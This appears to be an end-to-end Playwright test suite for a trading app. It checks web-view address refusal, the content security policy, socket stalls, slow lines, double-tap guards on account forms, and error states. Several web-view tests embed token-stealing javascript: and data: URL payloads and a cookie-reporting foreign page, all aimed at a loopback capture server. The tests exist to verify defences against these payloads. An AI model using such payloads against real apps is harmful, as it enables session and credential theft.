import { randomUUID } from 'node:crypto';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import {
  closeBrowser,
  fault,
  launch,
  openApp,
  sandbox,
  sandboxUrl,
  shot,
  socketLog,
  solveCaptcha,
  toastMessages,
  webUrl,
} from './browser';

// The app as an attacker and a bad network find it: web-view addresses that would run script,
// pages of other origins, a frozen server, lines that are all slow, quick double taps on the
// account forms, and lists and records whose loads fail. Every fault here names the page's own
// device, so nothing else running beside these tests sees it.

afterAll(closeBrowser);

type Theme = 'light' | 'dark';

/** A loopback server that records every request it gets, and serves one page. */
interface Capture {
  origin: string;
  hits: string[];
  close(): Promise<void>;
}

/** The page of another origin: it reports its cookies and tries the view's handler. */
const FOREIGN_PAGE = `<!doctype html><html><head><meta charset="utf-8"><title>Elsewhere</title></head>
<body data-page="foreign"><p id="cookie"></p><p id="result"></p><script>
  fetch('/report?cookie=' + encodeURIComponent(document.cookie));
  window.addEventListener('message', function (e) {
    var d = e.data;
    if (!d || d.channel !== 'quillon-view' || d.type !== 'reply') return;
    document.getElementById('result').textContent = d.error ? 'error: ' + d.error : 'result: ' + d.result;
    fetch('/report?jscall=' + encodeURIComponent(d.error ? 'error' : 'result'));
  });
  parent.postMessage({ channel: 'quillon-view', type: 'call', id: 1, handler: 'jsCall',
    args: [{ method: 'toPage', body: '1000' }] }, '*');
</script></body></html>`;

async function startCapture(): Promise<Capture> {
  const hits: string[] = [];
  const server: Server = createServer((req, res) => {
    hits.push(req.url ?? '');
    if (req.url?.startsWith('/page')) {
      res.setHeader('content-type', 'text/html');
      res.end(FOREIGN_PAGE);
      return;
    }
    res.setHeader('access-control-allow-origin', '*');
    res.end('ok');
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', () => r()));
  const port = (server.address() as AddressInfo).port;
  return {
    origin: `http://127.0.0.1:${port}`,
    hits,
    close: () => new Promise<void>((r) => server.close(() => r())),
  };
}

const shownPage = (page: Page) =>
  page.evaluate(
    () =>
      document.querySelector<HTMLElement>('ion-router-outlet > .ion-page:not(.ion-page-hidden)')?.dataset.page ?? '',
  );

const on = (page: Page, name: string) => expect.poll(() => shownPage(page), { timeout: 20_000 }).toBe(name);

const webviewRoute = (url: string, title = 'Help') =>
  `#/webview?title=${encodeURIComponent(title)}&url=${encodeURIComponent(url)}&pageSourceType=NOTICE`;

async function seededSession(account: string): Promise<{ ucToken: string; ticket: string }> {
  const r = (await sandbox('/__sandbox/fault', { openSession: account })) as {
    result?: { token: string; ticket: string } | null;
  };
  if (!r.result) throw new Error(`no session for ${account}`);
  return { ucToken: r.result.token, ticket: r.result.ticket };
}

const themed = (theme: Theme) => ({ themeModel: theme, languageCode: 'en' });

async function dark(page: Page, theme: Theme): Promise<void> {
  await expect.poll(() => page.evaluate(() => document.documentElement.dataset.theme), { timeout: 15_000 }).toBe(theme);
}

describe('the web view', () => {
  let capture: Capture;
  beforeAll(async () => {
    capture = await startCapture();
  });
  afterAll(() => capture.close());

  it.each([
    ['javascript:', (c: string) => `javascript:fetch('${c}/stolen?t='+parent.localStorage.getItem('ucToken'))`],
    ['data:', (c: string) => `data:text/html,<script>fetch('${c}/stolen')</script>`],
  ])('a %s address from the route runs nothing and is refused with a message', async (_kind, address) => {
    const session = await seededSession('alice@quillon.example');
    const { page, context } = await openApp({
      route: webviewRoute(address(capture.origin)),
      prefs: { ...themed('light'), ...session },
    });
    await page.waitForSelector('[data-page="webview"] [data-role="refused"]');
    expect(await page.textContent('[data-page="webview"] [data-role="refused"]')).toBe(
      'This address cannot be opened in the app',
    );
    await expect.poll(() => toastMessages(page)).toContain('This address cannot be opened in the app');
    expect(await page.locator('[data-page="webview"] iframe').count()).toBe(0);
    await page.waitForLoadState('networkidle');
    expect(capture.hits.filter((h) => h.startsWith('/stolen'))).toEqual([]);
    await context.close();
  });

  it('a javascript: help-centre address from the configuration runs nothing', async () => {
    const session = await seededSession('alice@quillon.example');
    const { page, context } = await openApp({
      route: '#/user/helpFeedback',
      prefs: { ...themed('light'), ...session },
    });
    // This page's configuration names a script as its help centre; nothing else sees it.
    await page.route('**/pro/p/app/conf*', async (route) => {
      const reply = await route.fetch();
      const body = (await reply.json()) as { data: Record<string, unknown> };
      body.data.help_center = `javascript:fetch('${capture.origin}/stolen-config?t='+parent.localStorage.getItem('ucToken'))`;
      await route.fulfill({ response: reply, json: body });
    });
    await page.reload();
    await on(page, 'help-feedback');
    // The configuration is read at start-up: wait until the script address is the one held.
    await expect
      .poll(
        async () => {
          await page.click('[data-page="help-feedback"] [data-role="help"]');
          // The web-view page may still be arriving (its chunk): read it once it is shown.
          await page.waitForSelector('[data-page="webview"]:not(.ion-page-hidden)');
          const refused = await page.locator('[data-page="webview"] [data-role="refused"]').count();
          if (refused === 0) {
            await page.goBack();
            await on(page, 'help-feedback');
          }
          return refused;
        },
        { timeout: 20_000 },
      )
      .toBe(1);
    await page.waitForLoadState('networkidle');
    expect(capture.hits.filter((h) => h.startsWith('/stolen'))).toEqual([]);
    await context.close();
  });

  it('a page on another port of the API host gets no sign-in cookies and cannot call jsCall', async () => {
    const session = await seededSession('alice@quillon.example');
    const sandboxPort = new URL(sandboxUrl()).port;
    // First the exchange's own page (it gets the cookies), then the other origin.
    const own = `http://127.0.0.1:${sandboxPort}/__shell/view/one.html?tag=port-${Date.now()}`;
    const { page, context } = await openApp({ route: webviewRoute(own), prefs: { ...themed('light'), ...session } });
    const frame = page.frameLocator('[data-page="webview"] iframe');
    await frame.locator('body[data-page]').waitFor();
    expect(await page.evaluate(() => document.cookie)).toContain('token=');
    await page.goto(`${webUrl()}${webviewRoute(`${capture.origin}/page`, 'Elsewhere')}`);
    await expect.poll(() => capture.hits.some((h) => h.startsWith('/report?jscall')), { timeout: 15_000 }).toBe(true);
    const cookie = decodeURIComponent(capture.hits.find((h) => h.startsWith('/report?cookie='))?.slice(15) ?? '?');
    expect(cookie).not.toMatch(/token=|ticket=/);
    expect(cookie).not.toContain(session.ucToken);
    expect(capture.hits).toContain('/report?jscall=error');
    expect(await frame.locator('#result').textContent()).toBe("error: handlers answer the exchange's own pages only");
    // The call would have closed the view: it is still there.
    expect(await shownPage(page)).toBe('webview');
    await context.close();
  });
});

describe('the content policy', () => {
  it('is in the built page, and an injected script address runs nothing', async () => {
    const html = await (await fetch(webUrl())).text();
    const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1] ?? '';
    // Scripts: the app's own, its inline ones by hash, and the support chat's loader (whose site
    // the server's configuration may name) — nothing else.
    const scripts = /script-src ([^;]+)/.exec(policy)?.[1].split(' ') ?? [];
    expect(scripts[0]).toBe("'self'");
    expect(scripts.filter((src) => !/^'sha256-[^']+'$/.test(src))).toEqual(["'self'", 'https://client.crisp.chat']);
    expect(policy).toContain("object-src 'none'");
    const capture = await startCapture();
    // A page of its own, outside the suite's watch: this test provokes a violation on purpose.
    const browser = await launch();
    const context = await browser.newContext({ viewport: { width: 390, height: 844 } });
    const page = await context.newPage();
    const violations: string[] = [];
    page.on('console', (m) => {
      if (/Content Security Policy/i.test(m.text())) violations.push(m.text());
    });
    try {
      await page.goto(webUrl());
      await page.waitForSelector('#app[data-prefs-ready="true"]', { state: 'attached' });
      await page.evaluate((target) => {
        const f = document.createElement('iframe');
        f.src = `javascript:fetch('${target}/stolen-csp')`;
        document.body.appendChild(f);
      }, capture.origin);
      await expect.poll(() => violations.length, { timeout: 10_000 }).toBeGreaterThan(0);
      expect(capture.hits).toEqual([]);
    } finally {
      await context.close();
      await capture.close();
    }
  });
});

describe('a frozen server', () => {
  it('a stalled socket is given up within two ping intervals: the REST fallback moves prices, then it reconnects', async () => {
    const { page, context, device } = await openApp({ prefs: themed('light') });
    await page.waitForSelector('[data-page="main"]', { timeout: 20_000 });
    await page.click('.q-main-bar-item[data-tab="1"]');
    await page.locator('[data-page="market"] .q-market-tabs .q-tab').nth(1).click();
    const rows = '[data-page="market"] .q-market-tab-page:not([hidden]) .q-ticker-row [data-role="price"]';
    await page.waitForSelector(rows);
    // The spot stream is live: its subscription has been sent.
    await expect
      .poll(async () => (await socketLog(device, 0, '/ws/socket')).length, { timeout: 15_000 })
      .toBeGreaterThan(0);
    // Open but silent, and answering no new handshake, for 30 s.
    const stalledAt = Date.now();
    await fault(device, { sockets: 'stall', ms: 30_000 });
    await page.waitForTimeout(1_500);
    const frozen = (await page.locator(rows).allInnerTexts()).join();
    // Nothing comes through the sockets, yet the prices move: the socket was given up and the
    // REST fallback runs, well before the stall ends.
    await expect
      .poll(async () => (await page.locator(rows).allInnerTexts()).join() !== frozen, { timeout: 25_000 })
      .toBe(true);
    expect(Date.now() - stalledAt).toBeLessThan(30_000);
    // After the stall the new connection is answered and subscribes again.
    await expect
      .poll(async () => (await socketLog(device, stalledAt, '/ws/socket')).length, { timeout: 40_000 })
      .toBeGreaterThan(0);
    await fault(device, { clear: true });
    await context.close();
  });
});

describe('all lines slow', () => {
  it('the watchdog re-chooses the line in use and keeps its sockets', async () => {
    const device = randomUUID();
    const lines = (
      (await sandbox('/__sandbox/fault', { lineSet: 2, device })) as { result: { id: number; url: string }[] }
    ).result;
    try {
      // Both slower than the watchdog takes; the first always answers well before the second,
      // also on a loaded machine whose replies come seconds late.
      await sandbox('/__sandbox/fault', { line: lines[0].id, fault: 'slow', ms: 1_200 });
      await sandbox('/__sandbox/fault', { line: lines[1].id, fault: 'slow', ms: 7_000 });
      const { page, context } = await openApp({ prefs: { ...themed('light'), androidUniqueId: device } });
      await page.waitForSelector('[data-page="main"]', { timeout: 30_000 });
      const report = async () =>
        (await sandbox(`/__sandbox/lines?device=${device}`)) as { lines: { url: string; probes: unknown[] }[] };
      // The first choice of a line is stored once its probes are in, which may follow the main page.
      const stored = () => page.evaluate(() => localStorage.getItem('apiHost'));
      await expect.poll(stored, { timeout: 30_000 }).not.toBeNull();
      const inUse = await stored();
      const subscribed = async () =>
        (await socketLog(device, 0, '/ws/market')).filter((e) => e.text.includes('sub')).length;
      await expect.poll(subscribed, { timeout: 15_000 }).toBeGreaterThan(0);
      const before = await subscribed();
      const probesNow = async () => (await report()).lines.reduce((n, l) => n + l.probes.length, 0);
      const start = await probesNow();
      // Three watchdog ticks, each finding the line slow and choosing again among slow lines.
      await expect.poll(probesNow, { timeout: 60_000, interval: 1_000 }).toBeGreaterThanOrEqual(start + 6);
      expect(inUse).toBe(lines[0].url);
      expect(await page.evaluate(() => localStorage.getItem('apiHost'))).toBe(inUse);
      // The same line won again: no socket was torn down, so nothing was subscribed anew.
      expect(await subscribed()).toBe(before);
      await context.close();
    } finally {
      await sandbox('/__sandbox/fault', { lineSet: 0, device });
    }
  });
});

describe('double taps', () => {
  const run = Date.now().toString(36);
  const account = `tap-${run}@quillon.example`;

  async function codeFor(who: string, before: string | null): Promise<string> {
    let code: string | null = null;
    await expect
      .poll(
        async () => {
          code = ((await sandbox(`/__sandbox/codes?account=${encodeURIComponent(who)}`)) as { code: string | null })
            .code;
          return code !== null && code !== before;
        },
        { timeout: 15_000 },
      )
      .toBe(true);
    return code ?? '';
  }

  /** Two taps 60 ms apart, as a hurried thumb makes them. */
  const twoTaps = (page: Page, testId: string) =>
    page.evaluate(async (id) => {
      const b = document.querySelector<HTMLElement>(`[data-testid="${id}"]`);
      b?.click();
      await new Promise((r) => setTimeout(r, 60));
      b?.click();
    }, testId);

  function countRequests(page: Page, method: string, path: string): () => number {
    let n = 0;
    page.on('request', (r) => {
      if (r.method() === method && new URL(r.url()).pathname === path) n++;
    });
    return () => n;
  }

  it('registration: three quick Next taps check once; two submit taps register once', async () => {
    const { page, context } = await openApp({ route: '#/user/register', prefs: themed('light') });
    const checks = countRequests(page, 'GET', '/uc/p/name/judge');
    const registers = countRequests(page, 'POST', '/uc/p/register');
    await page.waitForSelector('[data-page="register"] [data-testid="register-next"]');
    await page.fill('[data-page="register"] input[aria-label="Enter your email address"]', `  ${account} `);
    expect(await page.inputValue('[data-page="register"] input[aria-label="Enter your email address"]')).toBe(account);
    await page.fill('[data-page="register"] input[type="password"]', 'Fresh#Pass2025');
    await page.locator('[data-page="register"] [role="checkbox"]').click();
    await page.evaluate(async () => {
      const b = document.querySelector<HTMLElement>('[data-testid="register-next"]');
      for (let i = 0; i < 3; i++) {
        b?.click();
        await new Promise((r) => setTimeout(r, 40));
      }
    });
    await page.locator('[data-testid="captcha-knob"]').waitFor();
    expect(await page.locator('[data-testid="captcha"]').count()).toBe(1);
    await solveCaptcha(page);
    await page.waitForSelector('[data-page="verification"] [data-testid="send-code"][data-counting="true"]');
    expect(checks()).toBe(1);
    await page.fill('[data-page="verification"] input', await codeFor(account, null));
    await twoTaps(page, 'register-submit');
    await page.getByText('Registered successfully').waitFor();
    expect(registers()).toBe(1);
    await context.close();
  });

  it('reset: two taps on the new-password submit change the password once', async () => {
    const { page, context } = await openApp({ route: '#/user/login', prefs: themed('light') });
    await page.waitForSelector('[data-page="login"] [data-testid="login-submit"]');
    await page.getByRole('button', { name: 'Forget password?' }).click();
    const seconds = countRequests(page, 'POST', '/uc/p/reset/second');
    const judges = countRequests(page, 'GET', '/uc/p/name/judge');
    await page.waitForSelector('[data-page="resetPassword"] [data-testid="reset-next"]');
    await page.fill('[data-page="resetPassword"] input[aria-label="Enter your email address"]', account);
    await twoTaps(page, 'reset-next');
    await page.locator('[data-testid="captcha-knob"]').waitFor();
    expect(await page.locator('[data-testid="captcha"]').count()).toBe(1);
    await solveCaptcha(page);
    await page.waitForSelector('[data-page="newPassword"] [data-testid="new-password-submit"]');
    const [pw, confirm] = await page.locator('[data-page="newPassword"] input[type="password"]').all();
    await pw.fill('Second#Pass2026');
    await confirm.fill('Second#Pass2026');
    const before = (
      (await sandbox(`/__sandbox/codes?account=${encodeURIComponent(account)}`)) as { code: string | null }
    ).code;
    await page.locator('[data-page="newPassword"] [data-field="email"] [data-testid="send-code"]').click();
    await page.fill(
      '[data-page="newPassword"] input[aria-label="Enter your email code"]',
      await codeFor(account, before),
    );
    await twoTaps(page, 'new-password-submit');
    await page.getByText('Successfully set up, please log in again').waitFor();
    await on(page, 'login');
    expect(seconds()).toBe(1);
    expect(judges()).toBe(1);
    await context.close();
  });

  it('sign-in: two taps check once; a challenge locked after wrong codes returns to the sign-in page', async () => {
    const { page, context } = await openApp({ route: '#/user/login', prefs: themed('light') });
    const firsts = countRequests(page, 'POST', '/uc/p/login/first');
    const seconds = countRequests(page, 'POST', '/uc/p/login/second');
    await page.waitForSelector('[data-page="login"] [data-testid="login-submit"]');
    await page.fill('[data-page="login"] input[aria-label="Enter your email address"]', account);
    await page.fill('[data-page="login"] input[type="password"]', 'Second#Pass2026');
    await twoTaps(page, 'login-submit');
    await page.locator('[data-testid="captcha-knob"]').waitFor();
    expect(await page.locator('[data-testid="captcha"]').count()).toBe(1);
    await solveCaptcha(page);
    await page.waitForSelector('[data-page="authCode"] [data-testid="auth-code-submit"]');
    expect(firsts()).toBe(1);
    // Wrong codes until the server gives the challenge up.
    const code = await codeFor(account, null);
    const wrong = code === '000000' ? '111111' : '000000';
    await page.fill('[data-page="authCode"] input', wrong);
    for (let i = 1; i <= 6; i++) {
      await page.click('[data-testid="auth-code-submit"]');
      await expect.poll(seconds, { timeout: 10_000 }).toBe(i);
      await expect
        .poll(async () => (await page.getAttribute('[data-testid="auth-code-submit"]', 'aria-busy')) === null, {
          timeout: 10_000,
        })
        .toBe(true);
    }
    await expect.poll(() => toastMessages(page)).toContain('Verification expired, please sign in again');
    await on(page, 'login');
    await context.close();
  });
});

describe('failures that say so', () => {
  it.each<[string, 'spot' | 'futures', number, Record<string, unknown>]>([
    ['a malformed spot list', 'spot', 1, { path: '/pro/p/symbol/list', malformed: true }],
    ['a failing futures list', 'futures', 2, { path: '/futures/fapi/market/v1/public/symbol/list', status: 500 }],
  ])('%s shows the error state with a retry, and loads once the server has recovered', async (_n, market, tab, f) => {
    const { page, context, device } = await openApp({ prefs: themed('light') });
    await fault(device, f);
    await page.reload();
    await page.waitForSelector('[data-page="main"]', { timeout: 20_000 });
    await page.click('.q-main-bar-item[data-tab="1"]');
    await page.locator('[data-page="market"] .q-market-tabs .q-tab').nth(tab).click();
    const failed = page.locator(`[data-page="market"] [data-role="load-failed"][data-market="${market}"]`);
    await failed.waitFor({ timeout: 20_000 });
    expect(await failed.locator('[data-role="list-state"]').getAttribute('data-status')).toBe('error');
    // Still failing: a retry shows the error again.
    await failed.locator('[data-role="retry"]').click();
    await failed.waitFor();
    await fault(device, { clear: true });
    await failed.locator('[data-role="retry"]').click();
    await page
      .locator('[data-page="market"] .q-market-tab-page:not([hidden]) .q-ticker-row')
      .first()
      .waitFor({ timeout: 20_000 });
    await context.close();
  });

  it('a list that failed loads again by itself when the connection comes back', async () => {
    const { page, context, device } = await openApp({ prefs: themed('light') });
    await fault(device, { path: '/pro/p/symbol/list', status: 500 });
    await page.reload();
    await page.waitForSelector('[data-page="main"]', { timeout: 20_000 });
    await page.click('.q-main-bar-item[data-tab="1"]');
    await page.locator('[data-page="market"] .q-market-tabs .q-tab').nth(1).click();
    await page.locator('[data-page="market"] [data-role="load-failed"]').waitFor({ timeout: 20_000 });
    await fault(device, { clear: true });
    await context.setOffline(true);
    await context.setOffline(false);
    await page
      .locator('[data-page="market"] .q-market-tab-page:not([hidden]) .q-ticker-row')
      .first()
      .waitFor({ timeout: 20_000 });
    await context.close();
  });

  it('a malformed user record keeps the last good one and says so, then recovers on retry', async () => {
    const session = await seededSession('dave@quillon.example');
    const { page, context } = await openApp({ route: '#/userCenter', prefs: { ...themed('light'), ...session } });
    // This page's own replies: the user record turns unreadable while `broken` holds.
    let broken = false;
    await page.route('**/uc/u/user/infos*', (route) =>
      broken
        ? route.fulfill({ status: 200, contentType: 'application/json', body: '{"code":0,"data":' })
        : route.continue(),
    );
    await on(page, 'user-center');
    const uid = page.locator('[data-page="user-center"] [data-role="uid"]');
    await expect
      .poll(async () => ((await uid.count()) > 0 ? await uid.innerText() : ''), { timeout: 15_000 })
      .toMatch(/\d{4}/);
    const good = await uid.innerText();
    broken = true;
    // Back on the page, it loads the record again: that load fails.
    await page.click('[data-page="user-center"] [data-role="help"]');
    await on(page, 'help-feedback');
    await page.click('[data-page="help-feedback"] [data-role="back"]');
    await on(page, 'user-center');
    const note = page.locator('[data-page="user-center"] [data-role="record-load-failed"]');
    await note.waitFor({ timeout: 15_000 });
    expect(await uid.innerText()).toBe(good);
    broken = false;
    // The tap retries the load. On a busy machine the page's own second load on its return can
    // come after the record is readable again and take the note away first: then nothing is left
    // to tap, and the note is gone either way.
    await note.click({ timeout: 10_000 }).catch(async (e) => {
      if ((await note.count()) > 0) throw e;
    });
    await note.waitFor({ state: 'detached', timeout: 15_000 });
    expect(await uid.innerText()).toBe(good);
    await context.close();
  });

  it('a barred account is told why when it is signed out', async () => {
    const session = await seededSession('erin@quillon.example');
    const { page, context } = await openApp({ prefs: { ...themed('light'), ...session } });
    await expect.poll(() => toastMessages(page), { timeout: 20_000 }).toContain('account disabled');
    expect(await page.evaluate(() => localStorage.getItem('ucToken') ?? '')).toBe('');
    await context.close();
  });
});

describe.each<Theme>(['light', 'dark'])('the new error states in %s', (theme) => {
  it('refused web-view address, failed symbol list, failed user record', async () => {
    const { page, context } = await openApp({
      theme,
      route: webviewRoute('javascript:alert(1)'),
      prefs: themed(theme),
    });
    await dark(page, theme);
    await page.waitForSelector('[data-page="webview"] [data-role="refused"]');
    await page.waitForTimeout(300);
    await shot(page, `resilience-webview-refused-${theme}`);
    await context.close();

    const market = await openApp({ theme, prefs: themed(theme) });
    await fault(market.device, { path: '/pro/p/symbol/list', status: 500 });
    await market.page.reload();
    await market.page.waitForSelector('[data-page="main"]', { timeout: 20_000 });
    await market.page.click('.q-main-bar-item[data-tab="1"]');
    await market.page.locator('[data-page="market"] .q-market-tabs .q-tab').nth(1).click();
    await market.page.locator('[data-page="market"] [data-role="load-failed"]').waitFor({ timeout: 20_000 });
    await market.page.waitForTimeout(300);
    await shot(market.page, `resilience-market-failed-${theme}`);
    await fault(market.device, { clear: true });
    await market.context.close();

    const session = await seededSession('dave@quillon.example');
    const user = await openApp({ theme, route: '#/userCenter', prefs: { ...themed(theme), ...session } });
    let broken = false;
    await user.page.route('**/uc/u/user/infos*', (route) =>
      broken
        ? route.fulfill({ status: 200, contentType: 'application/json', body: '{"code":0,"data":' })
        : route.continue(),
    );
    const uid = user.page.locator('[data-page="user-center"] [data-role="uid"]');
    await expect
      .poll(async () => ((await uid.count()) > 0 ? await uid.innerText() : ''), { timeout: 15_000 })
      .toMatch(/\d{4}/);
    broken = true;
    await user.page.click('[data-page="user-center"] [data-role="help"]');
    await on(user.page, 'help-feedback');
    await user.page.click('[data-page="help-feedback"] [data-role="back"]');
    await user.page.locator('[data-page="user-center"] [data-role="record-load-failed"]').waitFor({ timeout: 20_000 });
    await user.page.waitForTimeout(300);
    await shot(user.page, `resilience-user-failed-${theme}`);
    await user.context.close();
  });
});
